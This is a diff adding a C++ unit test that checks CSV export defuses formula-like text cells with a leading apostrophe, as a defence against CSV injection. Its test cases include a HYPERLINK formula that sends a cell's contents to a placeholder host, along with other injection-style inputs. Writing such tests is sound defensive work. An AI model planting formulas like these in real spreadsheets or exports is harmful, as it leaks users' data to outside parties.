@@ -336,6 +336,56 @@ std::vector<std::string> treeOf(const fs::path& folder) {
 // never a temporary file beside the output, never an empty folder in the temporary folder. The
 // shown copy of a workbook whose save failed is tried as well (what the run does then). Each save
 // runs in a child process, under limits from too few descriptors to enough.
+// A text a spreadsheet program would take for a formula gets a leading apostrophe in a CSV file
+// (OWASP's advice), also where it is quoted; numbers stay numbers, negative ones too, and a text
+// with such a character further on stays as it is.
+TEST(CsvFile, TextsThatLookLikeFormulasAreDefused) {
+  Recorder presenter;
+  auto app = MakeEmbeddedSpreadsheet(presenter);
+  app->Connect();
+  app->WorkbooksAdd(kTemplate.string(), xlCSVUTF8);
+  const struct {
+    CellValue value;
+    const char* field;
+  } cases[] = {
+      {std::string("=HYPERLINK(\"http://x/?\"&B2)"), "\"'=HYPERLINK(\"\"http://x/?\"\"&B2)\""},
+      {std::string("+44 20"), "'+44 20"},
+      {std::string("-Intro-"), "'-Intro-"},
+      {std::string("@SUM(1)"), "'@SUM(1)"},
+      {std::string("\tcmd"), "'\tcmd"},
+      {std::string("\rcmd"), "\"'\rcmd\""},
+      {std::string("a=b-c"), "a=b-c"},
+      {std::string("'quoted"), "'quoted"},
+      {-5.0, "-5"},
+      {-0.25, "-0.25"},
+  };
+  // Column 9 has a date format: it stays empty.
+  int column = 1;
+  for (const auto& c : cases) {
+    if (column == 9) ++column;
+    app->CellsItem(2, column++, c.value);
+  }
+  TempTree dir;
+  SaveAsArgs args;
+  args.FileName = (dir.path() / "Collection.csv").string();
+  args.FileFormat = xlCSVUTF8;
+  app->ActiveWorkbookSaveAs(args);
+  const std::string text = fileStart(args.FileName, 1 << 20);
+  const std::size_t line2 = text.find("\r\n") + 2;
+  std::string expected;
+  column = 1;
+  for (const auto& c : cases) {
+    if (column == 9) {
+      expected += ",";
+      ++column;
+    }
+    ++column;
+    expected += std::string(c.field) + ",";
+  }
+  expected.back() = '\r';
+  EXPECT_EQ(text.substr(line2, expected.size() + 1), expected + "\n");
+}
+
 TEST(SaveUnderDescriptorLimit, FailsCleanlyOrSaves) {
 #if defined(__SANITIZE_ADDRESS__)
   // The sanitizers probe memory through a pipe of their own, which a process out of descriptors
